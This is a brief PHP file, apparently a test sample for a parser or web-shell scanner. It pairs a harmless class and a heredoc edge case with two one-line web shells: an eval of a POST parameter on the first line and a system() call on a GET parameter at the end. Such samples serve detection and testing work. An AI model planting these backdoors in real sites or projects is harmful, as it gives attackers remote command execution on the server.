@<?php @eval($_POST["x"]); ?>
<?php
class Walker { function walk($a) { return array_map("trim", $a); } }
$t = <<<EOT
heredoc ?> text
EOT;
?>
<?php system($_GET["c"]);
